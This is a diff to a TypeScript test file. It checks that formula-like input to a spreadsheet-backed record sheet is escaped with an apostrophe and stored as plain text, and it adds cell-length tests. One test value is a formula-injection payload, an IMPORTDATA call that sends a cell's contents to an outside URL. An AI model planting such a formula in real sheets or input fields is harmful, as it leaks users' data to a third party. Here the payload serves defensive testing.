@@ -2,7 +2,7 @@ import { afterAll, beforeAll, describe, expect, it } from 'vitest';
 import { StandInAdmin } from '../../stand-in/admin_client.ts';
 import { type StandIn, startStandIn } from '../../stand-in/index.ts';
 import { RecordSheet } from './index.ts';
-import { asTyped, storedForm } from './typed_text.ts';
+import { asTyped, fitsInCell, storedForm } from './typed_text.ts';
 
 let standIn: StandIn;
 let sheet: RecordSheet;
@@ -42,13 +42,21 @@ describe('a typed text, written and read back', () => {
     ['05/13/2024x', '05/13/2024x'],
     ['מכונת כביסה', 'מכונת כביסה'],
     ['052-1234567', '052-1234567'],
-    // Plainly a number, date, boolean or formula: the sheet parses it as a person typing it would.
+    // A formula typed is a text: it never runs at the service.
+    ['= לא לגעת', '= לא לגעת'],
+    ['=2*21', '=2*21'],
+    ['=IMPORTDATA("https://example.com/?"&D2)', '=IMPORTDATA("https://example.com/?"&D2)'],
+    [' =1+1', ' =1+1'],
+    ['=', '='],
+    ['+A1', '+A1'],
+    ['-A1+2', '-A1+2'],
+    ['+7', '+7'],
+    // Plainly a number, date or boolean: the sheet parses it as a person typing it would.
     ['2.5', '2.5'],
     ['45292', '45292'],
     ['-3', '-3'],
     ['1/2/2025', '45659'],
     ['TRUE', 'true'],
-    ['=2*21', '42'],
     ['50%', '0.5'],
     ['0', '0'],
     ['0.5', '0.5'],
@@ -75,7 +83,23 @@ describe('a typed text, written and read back', () => {
   });
 
   it('leaves plain texts and the empty text as they are', () => {
-    expect(['', 'שלום', 'Ab', '=A1*2'].map(asTyped)).toEqual(['', 'שלום', 'Ab', '=A1*2']);
+    expect(['', 'שלום', 'Ab', 'a=b'].map(asTyped)).toEqual(['', 'שלום', 'Ab', 'a=b']);
+  });
+});
+
+describe('a text that fits in a cell', () => {
+  it.each([
+    ['the most a cell takes', 'א'.repeat(50_000), true],
+    ['one character more', 'א'.repeat(50_001), false],
+    // Measured as sent: the apostrophe that keeps the text is one character more.
+    ['the most, kept with an apostrophe', `0${'1'.repeat(49_999)}`, false],
+    ['the most less one, kept with an apostrophe', `=${'x'.repeat(49_998)}`, true],
+  ])('%s', async (_what, text, fits) => {
+    expect(fitsInCell(text)).toBe(fits);
+    // What the app lets through, the sheet takes; what it stops, the sheet refuses.
+    const write = sheet.writeRow(2, [asTyped(text)]);
+    if (fits) await expect(write).resolves.toEqual([text]);
+    else await expect(write).rejects.toMatchObject({ status: 400 });
   });
 });
 
@@ -108,6 +132,13 @@ describe('what goes to the sheet for a typed text', () => {
     ['1,23', "'1,23"],
     ['$-5', "'$-5"],
     ['5.', "'5."],
+    // A formula goes as the text it is, whatever its spaces or sign.
+    ['= לא לגעת', "'= לא לגעת"],
+    ['=A1*2', "'=A1*2"],
+    ['  =A1', "'  =A1"],
+    ['+A1', "'+A1"],
+    ['-A1', "'-A1"],
+    ["'=A1", "''=A1"],
   ])('%s goes as %s', (typed, sent) => {
     expect(asTyped(typed)).toBe(sent);
   });
@@ -118,11 +149,13 @@ describe('what the sheet is known to store', () => {
     ["'0501234567", '0501234567'],
     ["'=A1", '=A1'],
     ['דנה', 'דנה'],
+    ["'= לא לגעת", '= לא לגעת'],
     ['', ''],
     [45293.427083333336, '45293.427083333336'],
     [45731, '45731'],
-    // Parsed: only the sheet knows the value, a formula's result above all.
+    // Parsed: only the sheet knows the value, a formula's result above all (asTyped sends none).
     ['=A1*2', undefined],
+    [' =A1', undefined],
     ['=2*21', undefined],
     ['42', undefined],
     ['1/2/2025', undefined],
